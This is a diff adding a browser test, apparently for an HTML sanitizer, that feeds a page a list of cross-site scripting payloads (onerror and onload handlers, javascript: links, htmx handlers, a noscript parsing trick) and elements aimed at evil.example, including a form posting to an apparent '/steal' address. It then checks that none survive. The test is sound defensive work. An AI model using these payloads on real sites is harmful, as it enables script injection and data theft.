@@ -11,6 +11,7 @@ import { test } from 'node:test';
 import assert from 'node:assert/strict';
 import { mkdirSync } from 'node:fs';
 import { join } from 'node:path';
+import { HOSTILE } from '../hostile.mjs';
 import { failures, record, serverAndBrowser } from '../rig.mjs';
 
 const rig = serverAndBrowser(2, 'node machines_page.test.mjs MACHINES_SERVER');
@@ -248,6 +249,97 @@ test('the sharing part is imported inert, without scripts, styles, links, metas,
   assert.equal(await page.locator('#st-share iframe, #st-share template').count(), 0);
   assert.equal(await page.locator('#st-share').getByText('outside').count(), 0);
   assert.equal(await page.evaluate(() => window.__shared), undefined);
+  await context.close();
+});
+
+// Markup that would run, load or send something if any of it reached the
+// page: the shared hostile list and the ways in that survive a list of
+// stripped elements (handlers, addresses, styles, htmx's own attributes).
+const HOSTILE_MARKUP = [
+  ...HOSTILE,
+  '<img src="/nothing.png" onerror="window.__pwned=1">',
+  '<a class="kept-link" href="javascript:window.__pwned=1" onclick="window.__pwned=1">go</a>',
+  '<a class="far-link" href="http://evil.example/away">away</a>',
+  '<form action="http://evil.example/steal" method="post"><button formaction="http://evil.example/x">x</button></form>',
+  '<div style="background:url(http://evil.example/c.png)">styled</div>',
+  '<button hx-on:click="window.__pwned=1" data-hx-on:click="window.__pwned=1" hx-get="http://evil.example/h" hx-trigger="load">h</button>',
+  '<svg onload="window.__pwned=1"><use href="http://evil.example/s.svg#x"></use><foreignObject><img src=x onerror="window.__pwned=1"></foreignObject></svg>',
+  '<math><mi xlink:href="javascript:window.__pwned=1">m</mi></math>',
+  '<object data="http://evil.example/o"></object><embed src="http://evil.example/e">',
+  '<base href="http://evil.example/"><meta http-equiv="refresh" content="0;url=http://evil.example/">',
+  '<input type="image" src="http://evil.example/i.png"><select onfocus="window.__pwned=1" autofocus><option>o</option></select>',
+  '<noscript><p title="</noscript><img src=x onerror=window.__pwned=1>"></p></noscript>',
+  '<details open ontoggle="window.__pwned=1"><summary>s</summary></details>',
+].join('');
+
+// What of the hostile markup reached a part of the page: elements that
+// load or run, handlers, styles, htmx's handlers, and addresses that leave
+// this origin or run script.
+function leftovers(selector) {
+  const out = [];
+  const banned = ['script', 'style', 'link', 'meta', 'base', 'iframe', 'img', 'object', 'embed', 'template', 'noscript',
+    'math', 'use', 'foreignobject', 'image'];
+  for (const el of document.querySelector(selector).querySelectorAll('*')) {
+    if (banned.includes(el.localName)) out.push(el.localName);
+    for (const a of el.attributes) {
+      const n = a.name.toLowerCase();
+      if (n.startsWith('on') || n === 'style' || n === 'src' || n === 'formaction' || n.startsWith('hx-on') ||
+          n.startsWith('data-hx-') || (n.includes('href') && el.localName !== 'a')) {
+        out.push(`${el.localName}[${n}]`);
+      }
+      if (['href', 'action', 'hx-get'].includes(n)) {
+        const url = new URL(a.value, location.href);
+        if (url.origin !== location.origin) out.push(`${el.localName}[${n}=${a.value}]`);
+      }
+    }
+  }
+  return out;
+}
+
+test('the sharing part and the pane keep only what the pages write, whatever the answer holds', async () => {
+  const elsewhere = [];
+  const section =
+    '<!DOCTYPE html><html><body><section class="st-share" onmouseover="window.__pwned=1"><h3 class="kept">Sharing</h3>' +
+    HOSTILE_MARKUP + '<p class="kept-tail">tail</p></section></body></html>';
+  const pane =
+    '<template data-tessaline-pane="1"><h2 class="kept-pane" onclick="window.__pwned=1">Sessions</h2>' + HOSTILE_MARKUP +
+    '<span class="overview__num" data-kept="1">4</span></template>';
+  const { context, page } = await open(LIST, {
+    routes: async (p) => {
+      await p.context().route(/evil\.example/, (route) => {
+        elsewhere.push(route.request().url());
+        return route.abort();
+      });
+      await p.route(
+        (url) => url.pathname === SHARING,
+        (route) => route.fulfill({ status: 200, contentType: 'text/html', body: section }),
+      );
+      await p.route(
+        (url) => url.pathname === PANE,
+        (route) =>
+          isPaneFetch(route.request())
+            ? route.fulfill({ status: 200, contentType: 'text/html', body: pane })
+            : route.continue(),
+      );
+    },
+  });
+  await page.waitForSelector('#st-share:not([hidden]) .kept-tail');
+  await page.waitForSelector('#st-sessions:not([aria-busy]) h4.kept-pane');
+  assert.deepEqual(await page.evaluate(leftovers, '#st-share'), []);
+  assert.deepEqual(await page.evaluate(leftovers, '#st-sessions'), []);
+  // What the pages write stays, without what they never write: the pane
+  // keeps its link without the script address, the sharing part (which
+  // writes no links) loses the element whole; the pane's own data
+  // attributes stay.
+  assert.equal(await page.locator('#st-sessions .kept-link').textContent(), 'go');
+  assert.equal(await page.locator('#st-sessions .kept-link').getAttribute('href'), null);
+  assert.equal(await page.locator('#st-share .kept-link').count(), 0);
+  assert.equal(await page.locator('#st-sessions .far-link').getAttribute('href'), null);
+  assert.equal(await page.locator('#st-sessions [data-kept="1"]').count(), 1);
+  assert.equal(await page.locator('.st-row[aria-current="page"] [data-st-count]').textContent(), ' \u00b7 4 sessions');
+  assert.equal(await page.locator('#st-share section.st-share').getAttribute('onmouseover'), null);
+  assert.equal(await page.evaluate(() => window.__pwned), undefined);
+  assert.deepEqual(elsewhere, []);
   await context.close();
 });
 
